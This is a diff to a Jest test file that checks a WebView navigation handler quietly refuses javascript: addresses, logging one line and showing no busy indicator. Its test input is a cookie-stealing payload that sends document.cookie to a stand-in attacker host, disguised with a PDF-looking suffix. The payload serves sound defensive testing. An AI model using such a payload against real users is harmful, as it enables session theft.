@@ -129,6 +129,7 @@ describe('navigation requests', () => {
   it('refuses a script address quietly: one console line without the address', () => {
     const log = jest.spyOn(console, 'log').mockImplementation(() => {});
     renderPortal();
+    act(() => drawnWebView().onLoadProgress?.(100));
     let answer: boolean | undefined;
     act(() => {
       answer = request('javascript:fetch("https://evil.example/?"+document.cookie)//a.pdf');
@@ -137,6 +138,9 @@ describe('navigation requests', () => {
     expect(launchUrl).not.toHaveBeenCalled();
     expect(fileviewer).not.toHaveBeenCalled();
     expect(log.mock.calls).toEqual([['Link not opened: javascript: addresses are never opened']]);
+    // Nothing loads, so no busy indicator waits for it.
+    expect(busy()).toBe(false);
+    expect(requestPermissions).toHaveBeenCalledTimes(1);
     log.mockRestore();
   });
 
